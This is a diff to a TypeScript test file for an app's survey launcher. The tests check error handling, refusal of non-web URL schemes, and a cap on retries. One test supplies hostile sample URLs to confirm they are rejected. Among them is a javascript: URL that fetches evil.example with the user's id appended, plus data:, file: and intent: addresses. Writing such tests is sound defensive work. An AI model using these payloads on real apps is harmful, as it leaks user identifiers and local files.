@@ -5,7 +5,7 @@ import { BrowserInAppBrowser, type OpenedWindow } from '../../../platform/inapp-
 import { FakeUI } from '../../../test/fake-ui';
 import { EventBus } from '../../globals';
 import { CLOUD_NOTIFICATION_EVENT } from '../../splash/pushnotify';
-import { buildScript, INSERT_BY_ID, INSERT_BY_XPATH, SURVEY_OPTIONS, SurveyLaunch, TEMPLATES, type SurveyLaunchDeps, type SurveySpec } from './survey-launch';
+import { buildScript, INSERT_BY_ID, INSERT_BY_XPATH, MAX_ATTEMPTS, SURVEY_OPTIONS, SurveyLaunch, TEMPLATES, type SurveyLaunchDeps, type SurveySpec } from './survey-launch';
 
 const SURVEY = 'http://127.0.0.1:8080/survey/sample';
 const UUID = 'a6f1c2de-0b1e-4f7c-9d55-3c1f2e8b7a90';
@@ -128,13 +128,44 @@ describe('a survey push', () => {
     expect(s.getUser).toHaveBeenCalledTimes(2);
   });
 
-  it('a failing profile read of a prefilled survey opens nothing and shows nothing', async () => {
-    const s = setup({ profile: async () => Promise.reject(new Error('offline')) });
-    s.push({ alert_type: 'survey', spec: { url: SURVEY, uuidSearchParam: 'pid' } });
+  it.each<[string, SurveySpec, (() => Promise<unknown>) | undefined, RegExp]>([
+    ['profile cannot be read', { url: SURVEY, uuidSearchParam: 'pid' }, async () => Promise.reject(new Error('offline')), /offline/],
+    ['address cannot be parsed', { url: 'not an address', uuidSearchParam: 'pid' }, undefined, /not a web address/],
+  ])('of a prefilled survey whose %s shows the error and opens nothing', async (_name, spec, profile, message) => {
+    const s = setup({ profile });
+    s.push({ alert_type: 'survey', spec });
     await flush();
     expect(s.open).not.toHaveBeenCalled();
-    expect(s.ui.shown).toEqual([]);
-    expect(s.logger.displayError).not.toHaveBeenCalled();
+    expect(s.logger.displayError).toHaveBeenCalledExactlyOnceWith('Unable to launch survey', expect.objectContaining({ message: expect.stringMatching(message) }));
+  });
+
+  it.each([
+    ['javascript:', `javascript:fetch('https://evil.example/'+'${UUID}')`],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['file:', 'file:///data/data/app/databases/userCacheDB'],
+    ['app-scheme', 'intent://scan/#Intent;scheme=zxing;end'],
+  ])('naming a %s address is refused with an error, whichever way the id is passed', async (_scheme, url) => {
+    for (const way of [{ uuidElementId: 'user_id' }, { uuidXPath: '//input' }, { uuidSearchParam: 'pid' }]) {
+      const s = setup();
+      s.push({ alert_type: 'survey', spec: { url, ...way } });
+      await flush();
+      expect(s.open).not.toHaveBeenCalled();
+      expect(s.logger.displayError).toHaveBeenCalledExactlyOnceWith(
+        'Unable to launch survey',
+        expect.objectContaining({ message: expect.stringMatching(/must start with http: or https:/) }),
+      );
+      expect(s.getUser).not.toHaveBeenCalled();
+    }
+  });
+
+  it('opens http and https survey addresses', async () => {
+    for (const url of ['https://survey.example/s?x=1', SURVEY]) {
+      const s = setup();
+      s.push({ alert_type: 'survey', spec: { url, uuidElementId: 'user_id' } });
+      await flush();
+      expect(s.open).toHaveBeenCalledExactlyOnceWith(url, '_blank', SURVEY_OPTIONS);
+      expect(s.logger.displayError).not.toHaveBeenCalled();
+    }
   });
 });
 
@@ -221,6 +252,44 @@ describe('a failed injection', () => {
       [SURVEY, false],
     ]);
     expect(s.open).toHaveBeenLastCalledWith(SURVEY, '_blank', SURVEY_OPTIONS);
+  });
+});
+
+describe('an injection that keeps failing', () => {
+  it(`opens the survey ${MAX_ATTEMPTS} times, then shows one error and stops`, async () => {
+    const s = setup({ profile: async () => Promise.reject(new Error('offline')) });
+    s.launch.startSurveyWithID(SURVEY, 'user_id');
+    // Every window that opens loads its page, as the in-app browser would.
+    for (let i = 0; i < 10; i++) {
+      if (s.hooks.browserWindows().some((w) => !w.closed)) s.hooks.raiseBrowserEvent('loadstop');
+      await flush();
+    }
+    expect(s.hooks.browserWindows().map((w) => w.closed)).toEqual([true, true, true]);
+    expect(s.ui.of('alert').map((a) => a.message)).toEqual(Array(MAX_ATTEMPTS - 1).fill('Relaunching survey - while replacing uuid, got error Error: offline'));
+    expect(s.logger.displayError).toHaveBeenCalledExactlyOnceWith(
+      'Unable to launch survey',
+      expect.objectContaining({ message: expect.stringMatching(/in 3 attempts: Error: offline/) }),
+    );
+  });
+
+  it('counts failures in a row only: a page that got the id starts the count again', async () => {
+    let fail = true;
+    // A tab of its own for every window, as each relaunch opens a new one.
+    const s = setup({ profile: async () => (fail ? Promise.reject(new Error('offline')) : { user_id: { $uuid: UUID } }), open: () => surveyTab().win });
+    s.launch.startSurveyWithID(SURVEY, 'user_id');
+    const load = async () => {
+      s.hooks.raiseBrowserEvent('loadstop');
+      await flush();
+    };
+    await load(); // first window fails
+    fail = false;
+    await load(); // the second gets the id
+    fail = true;
+    await load(); // a later page of it fails: one failure in a row
+    await load();
+    expect(s.hooks.browserWindows()).toHaveLength(4);
+    expect(s.ui.of('alert')).toHaveLength(3);
+    expect(s.logger.displayError).not.toHaveBeenCalled();
   });
 });
 
